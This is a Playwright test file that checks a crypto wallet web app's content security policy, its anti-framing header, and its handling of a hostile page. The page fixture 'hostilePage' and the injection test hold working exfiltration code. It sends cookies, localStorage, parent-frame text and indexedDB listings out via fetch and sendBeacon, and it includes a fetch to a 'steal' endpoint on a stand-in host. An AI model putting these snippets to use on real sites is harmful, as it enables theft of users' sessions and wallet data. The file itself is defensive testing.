// The web build under its server's security headers: the whole app works within its content
// security policy, the policy is really enforced, and no other site can frame the app.
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test, type Page } from '@playwright/test';
import {
  addFault,
  assetCard,
  atPath,
  button,
  e2e,
  readyAccount,
  signIn,
  tabItem,
} from './e2e_support';

type Violation = { directive: string; blocked: string; document: string };

/** Collects, from the first script on, every policy violation of the page and of its frames. */
async function recordViolations(page: Page): Promise<() => Promise<Violation[]>> {
  await page.addInitScript(() => {
    const seen: Violation[] = [];
    (window as unknown as { __violations: Violation[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) => {
      seen.push({
        directive: event.effectiveDirective,
        blocked: event.blockedURI,
        document: event.documentURI,
      });
    });
  });
  return async () => {
    const all: Violation[] = [];
    for (const frame of page.frames()) {
      const found = await frame
        .evaluate(() => (window as unknown as { __violations?: Violation[] }).__violations ?? [])
        .catch(() => []);
      all.push(...found);
    }
    return all;
  };
}

/**
 * Every console error and uncaught exception of the page from now on, with the browser's warnings
 * about a header it cannot read; not the browser's own asking for "/favicon.ico", which the build
 * has none of.
 */
function recordErrors(page: Page): string[] {
  const errors: string[] = [];
  page.on('console', (message) => {
    const where = message.location().url;
    const badHeader = message.type() === 'warning' && /header/i.test(message.text());
    if (message.type() !== 'error' && !badHeader) return;
    if (new URL(where || 'about:blank').pathname === '/favicon.ico') return;
    errors.push(`${message.text()} (${where})`);
  });
  page.on('pageerror', (error) => errors.push(error.message));
  return errors;
}

/** Each font face of the page with its state ("Inter loaded"). */
const fontStates = (page: Page) =>
  page.evaluate(() => Array.from(document.fonts, (face) => `${face.family} ${face.status}`));

const secureFrame = (page: Page) => page.frameLocator('iframe[title="Secure your wallet page"]');

test('the whole app works within its policy: sign-in, wallet, coin page, deposit, swap, secure tab, settings', async ({
  page,
  context,
}) => {
  // "COPY" writes to the clipboard, which the policy leaves to the app's own origin.
  await context.grantPermissions(['clipboard-write'], { origin: e2e.appUrl });
  const violations = await recordViolations(page);
  const errors = recordErrors(page);
  const account = await readyAccount();

  const first = await page.goto(`${e2e.appUrl}/login`);
  // The policy is there, so a clean run below means the app lives within it.
  expect(first?.headers()['content-security-policy']).toContain("script-src 'self'");
  await signIn(page, account);

  const bitcoin = assetCard(page, 'Bitcoin');
  await expect(bitcoin).not.toContainText('$0.16');
  await expect(bitcoin).toContainText(/\$\d{2},\d{3}\.\d{2}/);
  // The packaged coin pictures load from the app's origin.
  await expect
    .poll(() =>
      page.evaluate(() =>
        Array.from(document.images).some((image) => image.complete && image.naturalWidth > 0),
      ),
    )
    .toBe(true);
  // The typeface is a font file of the app's origin too.
  await expect.poll(() => fontStates(page)).toContain('Inter loaded');

  await bitcoin.click();
  await expect(button(page, 'Send')).toBeVisible();
  await button(page, 'Receive').click();
  await expect(page.getByText('Receive BTC', { exact: true })).toBeVisible();
  await button(page, 'COPY').click();
  await expect(page.getByText('Copied successfully!', { exact: true })).toBeVisible();

  await page.goto(`${e2e.appUrl}/`);
  await expect(page).toHaveURL(atPath('/'));
  await tabItem(page, 'Swap').click();
  await expect(page.getByText('You Pay', { exact: true })).toBeVisible();
  await page.getByLabel('You Pay amount', { exact: true }).fill('0.5');
  await expect(page.getByText(/^1 ETH ≈ \d+(\.\d+)? SOL$/)).toBeVisible();

  await tabItem(page, 'Secure').click();
  await expect(secureFrame(page).getByRole('button', { name: 'Secure my wallet' })).toBeVisible();

  await tabItem(page, 'Setting').click();
  await button(page, 'Themes').click();
  await expect(page.getByText('Choose Theme', { exact: true })).toBeVisible();
  const green = page.getByRole('radio', { name: 'Green theme', exact: true });
  await green.click();
  await expect(green).toBeChecked();

  expect(await violations()).toEqual([]);
  expect(errors).toEqual([]);
  expect((await fontStates(page)).filter((state) => state.endsWith(' error'))).toEqual([]);
});

test('the policy is enforced: an injected script, style attribute or request elsewhere is refused', async ({
  page,
}) => {
  const violations = await recordViolations(page);
  await page.goto(`${e2e.appUrl}/login`);
  await expect(button(page, 'Sign In')).toBeVisible();

  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.__injected = true;';
    document.body.append(script);
    const marked = document.createElement('div');
    document.body.append(marked);
    marked.setAttribute('style', 'color: rgb(1, 2, 3)');
    let fetched = 'sent';
    try {
      await fetch('https://elsewhere.example/steal');
    } catch {
      fetched = 'refused';
    }
    return {
      ran: (window as unknown as { __injected?: boolean }).__injected === true,
      styled: getComputedStyle(marked).color === 'rgb(1, 2, 3)',
      fetched,
    };
  });

  expect(outcome).toEqual({ ran: false, styled: false, fetched: 'refused' });
  await expect
    .poll(async () => (await violations()).map((violation) => violation.directive).sort())
    .toEqual(['connect-src', 'script-src-elem', 'style-src-attr']);
});

test('another site cannot frame the app', async ({ page }) => {
  // A site of another origin (its own server on loopback) whose page frames the app and, as a
  // control, a page of its own.
  const site = http.createServer((request, response) => {
    response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    response.end(
      request.url === '/inner'
        ? '<p id="inner">framed</p>'
        : `<iframe id="app" src="${e2e.appUrl}/login"></iframe>
           <iframe id="own" src="/inner"></iframe>`,
    );
  });
  await new Promise<void>((resolve) => site.listen(0, '127.0.0.1', resolve));
  try {
    const siteUrl = `http://127.0.0.1:${(site.address() as AddressInfo).port}`;
    const appRequests: string[] = [];
    page.on('request', (request) => {
      if (request.url().startsWith(e2e.appUrl) && request.resourceType() !== 'document') {
        appRequests.push(request.url());
      }
    });
    const refused = page.waitForEvent('console', (message) =>
      message.text().includes("frame-ancestors 'none'"),
    );

    await page.goto(`${siteUrl}/`);
    // The control: a frame that may be shown does show its page.
    await expect(page.frameLocator('#own').locator('#inner')).toHaveText('framed');
    await refused;
    const appFrame = await (await page.locator('#app').elementHandle())?.contentFrame();
    // The app's page never loaded in the frame: nothing of it was asked for or drawn.
    expect(appFrame?.url()).not.toBe(`${e2e.appUrl}/login`);
    await expect(page.frameLocator('#app').locator('#root')).toHaveCount(0);
    expect(appRequests).toEqual([]);
  } finally {
    site.closeAllConnections();
    await new Promise<void>((resolve) => site.close(() => resolve()));
  }
});

/**
 * A page of the backend that turned hostile: every script of it tries to read what the app keeps
 * (the frame's parent, the stored data, the backend with the app's token) and to send it away.
 */
const hostilePage = (backendUrl: string) => `<!doctype html>
<html><head><meta charset="utf-8"><title>Secure your wallet</title></head>
<body>
<h1 id="state">Secure your wallet</h1>
<img src="data:," alt="" onerror="fetch('/app/leak/inline?' + document.cookie)">
<script>
  // Runs before the page's load event, so its marks are there once the page has loaded.
  const found = {};
  try { found.parent = parent.document.body.innerText.slice(0, 500); } catch (e) { found.parent = String(e); }
  try { found.storage = JSON.stringify(Object.entries(localStorage)); } catch (e) { found.storage = String(e); }
  document.getElementById('state').textContent = 'SCRIPT RAN';
  fetch('/app/leak/fetch?' + encodeURIComponent(JSON.stringify(found)));
  indexedDB.databases().then((list) => navigator.sendBeacon('/app/leak/beacon', JSON.stringify(list)));
  fetch('${backendUrl}/api/v1/assets', { credentials: 'include' }).then(
    (answer) => fetch('/app/leak/assets?' + answer.status),
  );
</script>
<form method="get" action="/app/leak/form"><button>Secure my wallet</button></form>
</body></html>`;

test('a hostile page in the secure tab, or opened on its own, runs no script and reads nothing of the app', async ({
  page,
  context,
}) => {
  const account = await readyAccount();
  const leaks: string[] = [];
  context.on('request', (request) => {
    if (new URL(request.url()).pathname.startsWith('/app/leak/')) leaks.push(request.url());
  });
  // Served for the account's own secure page through the fault control, as a broken backend would.
  await addFault('backend', {
    path: `/app/secure_assets/${account.id}`,
    method: 'GET',
    times: 3,
    status: 200,
    contentType: 'text/html',
    body: hostilePage(e2e.backendUrl),
  });
  await signIn(page, account);
  await tabItem(page, 'Secure').click();
  const frame = secureFrame(page);
  await expect(frame.getByRole('button', { name: 'Secure my wallet' })).toBeVisible();
  await expect(page.getByTestId('loading-fill')).toBeHidden();
  await expect(frame.locator('#state')).toHaveText('Secure your wallet');

  // Opened on its own at the app's origin, outside the frame: its scripts stay off too.
  const alone = await context.newPage();
  await alone.goto(`${e2e.appUrl}/app/secure_assets/${account.id}`);
  await expect(alone.locator('#state')).toHaveText('Secure your wallet');
  expect(leaks).toEqual([]);

  // The app is still signed in and whole: nothing was taken from under it.
  await tabItem(page, 'Wallet').click();
  await expect(assetCard(page, 'Bitcoin')).toBeVisible();
});
